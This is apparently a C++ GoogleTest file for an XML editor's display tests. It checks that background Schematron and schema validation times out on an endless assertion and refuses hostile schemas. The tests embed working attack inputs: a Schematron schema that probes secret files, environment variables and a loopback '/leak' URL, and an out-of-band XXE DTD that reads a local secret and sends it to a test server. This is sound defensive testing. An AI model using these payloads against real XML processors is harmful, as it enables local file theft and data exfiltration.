// The checks the program runs by itself on the document it shows, against
// hostile schemas: a Schematron assertion that computes for ever ends at the
// check's time limit, the error bar showing the error, while the window
// answers every key at once and opens a document handed over by a second
// start, and then the program stops computing; a Schematron
// schema named by the document that asks for a file outside the document's
// folder, the environment and a server of the test's own on 127.0.0.1 gets
// none of them (the schema's assertions say so: the success icon), and the
// server hears nothing (nor through a symbolic link beside the document that
// leads to the file's folder); Relax NG, Schematron and XML Schemas named on
// that server (by xml-model, xsi:noNamespaceSchemaLocation and
// xsi:schemaLocation) are not fetched; where the preference allows network
// fetches, a document reads the XML Schema it names there, and that schema's
// DTD, but the DTD reads no local file, so no secret reaches the server nor
// any file of the home.
//
// TAVRIX_APP_SCREENSHOTS=<folder> keeps the grabs as background-*.ppm.
#include <arpa/inet.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>
#include <xcb/xcb.h>

#include <chrono>
#include <fstream>
#include <sstream>
#include <string>

#include "App/Display/ProgramFixture.h"
#include "Support/LoopbackListener.h"
#include "Support/PathHTTPServer.h"

// A namespace of its own: the display tests share one unity batch.
namespace BackgroundChecks {
namespace {

using namespace TavrixDisplay;

int ChangedPixels(const TyGrab& A, const TyGrab& B) {
  if (A.Pixels.size() != B.Pixels.size()) return 1 << 30;
  int N = 0;
  for (size_t I = 0; I < A.Pixels.size(); ++I) N += A.Pixels[I] != B.Pixels[I];
  return N;
}

class BackgroundChecksDisplay : public TyProgramFixture {
 protected:
  // The shipped preferences with the background check's time limit.
  void WriteTimeLimit(int Seconds) {
    WritePreference("<background_time_limit>60</background_time_limit>",
                    "<background_time_limit>" + std::to_string(Seconds) + "</background_time_limit>");
  }
  // The shipped preferences with the element Shipped (its text as shipped)
  // replaced by Mine.
  void WritePreference(const std::string& Shipped, const std::string& Mine) {
    std::string P = ReadFile(std::filesystem::path(TAVRIX_PROBE_FOLDER) / "Settings" / "Preferences.xml");
    const size_t At = P.find(Shipped);
    ASSERT_NE(At, std::string::npos);
    P.replace(At, Shipped.size(), Mine);
    const std::filesystem::path Settings = Root / "config" / "Tavrix 22" / "Settings";
    std::filesystem::create_directories(Settings);
    std::filesystem::permissions(Settings, std::filesystem::perms::owner_all);
    std::ofstream(Settings / "Preferences.xml", std::ios::binary) << P;
  }
  // The program's processor time (user and system) in seconds.
  double ProcessorSeconds() const {
    const std::string Stat = ReadFile("/proc/" + std::to_string(Child) + "/stat");
    const size_t Close = Stat.rfind(')');
    if (Close == std::string::npos) return 0;
    std::istringstream Fields(Stat.substr(Close + 2));
    std::string F;
    unsigned long long User = 0, System = 0;
    for (int I = 3; I <= 15 && Fields >> F; ++I) {
      if (I == 14) User = std::stoull(F);
      if (I == 15) System = std::stoull(F);
    }
    return double(User + System) / double(sysconf(_SC_CLK_TCK));
  }
};

TEST_F(BackgroundChecksDisplay, AnEndlessSchematronAssertionEndsAtTheLimitWhileTheWindowAnswersKeys) {
  WriteTimeLimit(15);
  WriteDocument("endless.sch",
                "<schema xmlns='http://purl.oclc.org/dsdl/schematron' queryBinding='xslt2'><pattern><rule "
                "context='/*'><assert test=\"every $i in 1 to 1000000, $j in 1 to 1000000 satisfies string($i + $j) ne "
                "'x'\">never"
                "</assert></rule></pattern></schema>\n");
  const auto File = WriteDocument("endless.xml",
                                  "<?xml-model href='endless.sch' schematypens='http://purl.oclc.org/dsdl/schematron'?>"
                                  "\n<r>some text to select on this line</r>\n");
  Start(File);
  const xcb_window_t W = DocumentWindow(File);
  ASSERT_NE(W, 0u) << "the document window did not appear";
  Focus(W);
  Xdotool({"key", "ctrl+Home", "Down", "Home"});
  TyGrab Last = SteadyGrab(W);

  // A selection key every step until the error comes: each one shows at once.
  const auto Began = TyClock::now();
  auto Slowest = 0ms, Opened = 0ms;
  int Keys = 0;
  while (IconPixels(Last, ErrorIconColor) <= 20 && TyClock::now() - Began < 90s) {
    const auto Pressed = TyClock::now();
    Xdotool({"key", Keys % 2 == 0 ? "shift+End" : "shift+Home"});
    const TyGrab Now = GrabUntil(W, 10s, [&](const TyGrab& G) { return ChangedPixels(G, Last) > 100; });
    Slowest = std::max(Slowest, std::chrono::duration_cast<std::chrono::milliseconds>(TyClock::now() - Pressed));
    ASSERT_GT(ChangedPixels(Now, Last), 100) << "key " << Keys << " did not show";
    if (Keys == 2) Keep(Now, "background-endless-selected");
    Last = SteadyGrab(W);
    ++Keys;
    if (Keys == 3) {
      // A document handed over by a second start opens while the check
      // computes.
      const auto Other = WriteDocument("other.xml", "<other/>\n");
      const auto Handed = TyClock::now();
      const pid_t Second =
          SpawnProgram({TAVRIX_PROGRAM, Other.string()}, Environment(), (Root / "second.log").string());
      ASSERT_GT(Second, 0);
      ASSERT_EQ(WaitExit(Second, 60s), std::optional<int>(0)) << "the second start did not end";
      for (int I = 0; I < 400 && Screen->Title(W).find("other.xml") == std::string::npos; ++I)
        std::this_thread::sleep_for(25ms);
      EXPECT_NE(Screen->Title(W).find("other.xml"), std::string::npos) << "the handed-over document did not open";
      Opened = std::chrono::duration_cast<std::chrono::milliseconds>(TyClock::now() - Handed);
      Keep(SteadyGrab(W), "background-endless-other");
      // Back to the document whose check computes.
      Xdotool({"key", "ctrl+Tab"});
      for (int I = 0; I < 400 && Screen->Title(W).find("endless.xml") == std::string::npos; ++I)
        std::this_thread::sleep_for(25ms);
      Last = SteadyGrab(W);
    }
  }
  Keep(Last, "background-endless-stopped");
  ASSERT_GT(IconPixels(Last, ErrorIconColor), 20) << "no error in the error bar: the check was not stopped";
  EXPECT_GE(Keys, 4);
  EXPECT_LT(Slowest, 1500ms) << "a key waited for the check";
  EXPECT_LT(Opened, 10s) << "the open waited for the check";

  // Stopped, the check computes nothing more.
  const double Before = ProcessorSeconds();
  const auto From = TyClock::now();
  std::this_thread::sleep_for(3s);
  const double Used = ProcessorSeconds() - Before;
  const double Elapsed = std::chrono::duration<double>(TyClock::now() - From).count();
  EXPECT_LT(Used, Elapsed / 3) << "the program went on computing after the stop";
}

TEST_F(BackgroundChecksDisplay, ASchematronNamedByTheDocumentReadsNothingOutsideItsFoldersNorAServer) {
  TyLoopbackListener Server;
  const std::string Secret = "file://" + (Root / "secret" / "secret.txt").string();
  const std::string SecretXML = "file://" + (Root / "secret" / "secret.xml").string();
  std::filesystem::create_directories(Root / "secret");
  std::ofstream(Root / "secret" / "secret.txt") << "S3cret";
  std::ofstream(Root / "secret" / "secret.xml") << "<s>S3cret</s>";
  WriteDocument("beside.txt", "a lookup beside the document");
  // A link beside the document that leads to the secret's folder.
  std::filesystem::create_directory_symlink("../secret", Root / "docs" / "link");
  WriteDocument("hostile.sch",
                "<schema xmlns='http://purl.oclc.org/dsdl/schematron' queryBinding='xslt2'><pattern><rule context='/*'>"
                "<assert test=\"unparsed-text-available('beside.txt')\">beside</assert>"
                "<assert test=\"not(unparsed-text-available('" +
                    Secret +
                    "'))\">text</assert><assert test=\"not(unparsed-text-available('link/secret.txt'))\">link</assert>"
                    "<assert test=\"not(doc-available('" +
                    SecretXML +
                    "'))\">doc</assert><assert test=\"empty(environment-variable('HOME'))\">environment</assert>"
                    "<assert test=\"empty(available-environment-variables())\">environment names</assert>"
                    "<assert test=\"not(doc-available(concat('" +
                    Server.URL("/leak?d=") +
                    "', encode-for-uri(string(unparsed-text-available('beside.txt'))))))\">server</assert>"
                    "</rule></pattern></schema>\n");
  const auto File = WriteDocument(
      "hostile.xml", "<?xml-model href='hostile.sch' schematypens='http://purl.oclc.org/dsdl/schematron'?>\n<r/>\n");
  Start(File);
  const xcb_window_t W = DocumentWindow(File);
  ASSERT_NE(W, 0u) << "the document window did not appear";
  Focus(W);
  const TyGrab G = GrabUntil(
      W, 90s, [](const TyGrab& G) { return IconPixels(G, ValidIconColor) > 20 || IconPixels(G, ErrorIconColor) > 20; });
  Keep(G, "background-hostile");
  EXPECT_GT(IconPixels(G, ValidIconColor), 20) << "an assertion failed: the schema reached what it asked for";
  EXPECT_EQ(IconPixels(G, ErrorIconColor), 0);
  EXPECT_FALSE(Server.Knocked()) << "the check called the server";
}

TEST_F(BackgroundChecksDisplay, GrammarsNamedOnAServerAreNotFetched) {
  TyLoopbackListener Server;
  const auto File = WriteDocument("remote.xml", "<?xml-model href='" + Server.URL("/g.rng") +
                                                    "' schematypens='http://relaxng.org/ns/structure/1.0'?>\n"
                                                    "<?xml-model href='" +
                                                    Server.URL("/s.sch") +
                                                    "' schematypens='http://purl.oclc.org/dsdl/schematron'?>\n<r/>\n");
  Start(File);
  const xcb_window_t W = DocumentWindow(File);
  ASSERT_NE(W, 0u) << "the document window did not appear";
  Focus(W);
  const TyGrab G = GrabUntil(W, 90s, [](const TyGrab& G) { return IconPixels(G, ErrorIconColor) > 20; });
  Keep(G, "background-remote-grammars");
  EXPECT_GT(IconPixels(G, ErrorIconColor), 20) << "the refused grammars are not reported";
  EXPECT_FALSE(Server.Knocked()) << "a grammar was fetched from the server";
}

// Whether a file below Folder holds Text.
bool AFileHolds(const std::filesystem::path& Folder, const std::string& Text, std::string& Which) {
  std::error_code E;
  if (!std::filesystem::exists(Folder, E)) return false;
  for (auto It = std::filesystem::recursive_directory_iterator(Folder, E); !E && It != decltype(It)(); It.increment(E))
    if (It->is_regular_file(E) && ReadFile(It->path()).find(Text) != std::string::npos) {
      Which = It->path().string();
      return true;
    }
  return false;
}

TEST_F(BackgroundChecksDisplay, XMLSchemasNamedOnAServerAreNotFetchedAndAServersSchemaReadsNoLocalFile) {
  TyPathHTTPServer Server;
  std::filesystem::create_directories(Root / "secret");
  const std::string Secret = "file://" + (Root / "secret" / "secret.txt").string();
  std::ofstream(Root / "secret" / "secret.txt") << "S3cret";
  // The served schema's DTD reads the secret and asks the server for it.
  Server.Put("/a.xsd",
             "<!DOCTYPE xs:schema SYSTEM 'b.dtd'><xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema'>"
             "<xs:element name='r'/></xs:schema>");
  Server.Put("/b.dtd", "<!ENTITY % file SYSTEM '" + Secret + "'><!ENTITY % e \"<!ENTITY &#x25; x SYSTEM '" +
                           Server.URL("/leak2?d=") + "%file;'>\">%e;%x;");
  const std::string XSI = "xmlns:xsi='http://www.w3.org/2001/XMLSchema-instance'";
  const auto NoNamespace =
      WriteDocument("by-xsi.xml", "<r " + XSI + " xsi:noNamespaceSchemaLocation='" + Server.URL("/a.xsd") + "'/>\n");
  const auto ByNamespace = WriteDocument(
      "by-ns.xml", "<m:r xmlns:m='urn:m' " + XSI + " xsi:schemaLocation='urn:m " + Server.URL("/a.xsd") + "'/>\n");
  const auto ByModel = WriteDocument("by-model.xml", "<?xml-model href='" + Server.URL("/a.xsd") +
                                                         "' schematypens='http://www.w3.org/2001/XMLSchema'?>\n<r/>\n");
  StartWith({NoNamespace.string(), ByNamespace.string(), ByModel.string()});
  const xcb_window_t W = WindowWith("by-model.xml");
  ASSERT_NE(W, 0u) << "the document window did not appear";
  Focus(W);
  // Each local document in turn reports its refused schema.
  for (const char* Name : {"by-model.xml", "by-xsi.xml", "by-ns.xml"}) {
    SCOPED_TRACE(Name);
    for (int I = 0; I < 400 && Screen->Title(W).find(Name) == std::string::npos; ++I) {
      if (I % 40 == 0) Xdotool({"key", "ctrl+Tab"});
      std::this_thread::sleep_for(25ms);
    }
    ASSERT_NE(Screen->Title(W).find(Name), std::string::npos) << "the document did not come up";
    const TyGrab G = GrabUntil(W, 90s, [](const TyGrab& G) { return IconPixels(G, ErrorIconColor) > 20; });
    Keep(G, std::string("background-remote-xsd-") + Name);
    EXPECT_GT(IconPixels(G, ErrorIconColor), 20) << "the refused schema is not reported";
  }
  EXPECT_EQ(Server.Requests(), std::vector<std::string>{}) << "a schema was fetched from the server";

  // Where the preference allows network fetches, a local document reads the
  // served schema and its DTD; the chain stops at the local file.
  KillAndReap(Child);
  Ended.reset();
  WritePreference("<network_grammar_fetches>false</network_grammar_fetches>",
                  "<network_grammar_fetches>true</network_grammar_fetches>");
  const auto Chain =
      WriteDocument("chain.xml", "<r " + XSI + " xsi:noNamespaceSchemaLocation='" + Server.URL("/a.xsd") + "'/>\n");
  Start(Chain);
  const xcb_window_t C = DocumentWindow(Chain);
  ASSERT_NE(C, 0u) << "the document window did not appear";
  Focus(C);
  const TyGrab G = GrabUntil(C, 90s, [&](const TyGrab& G) {
    return Server.Heard("/b.dtd") && (IconPixels(G, ErrorIconColor) > 20 || IconPixels(G, ValidIconColor) > 20);
  });
  Keep(G, "background-remote-xsd-chain");
  EXPECT_TRUE(Server.Heard("/a.xsd"));
  EXPECT_TRUE(Server.Heard("/b.dtd")) << "the schema's DTD was not read: the chain was not tried";
  for (const std::string& R : Server.Requests()) {
    EXPECT_EQ(R.find("S3cret"), std::string::npos) << R;
    EXPECT_EQ(R.find("/leak2"), std::string::npos) << R;
  }
  std::string Which;
  for (const char* Folder : {"home", "cache", "config"})
    EXPECT_FALSE(AFileHolds(Root / Folder, "S3cret", Which)) << "the secret is in " << Which;
}

}  // namespace
}  // namespace BackgroundChecks
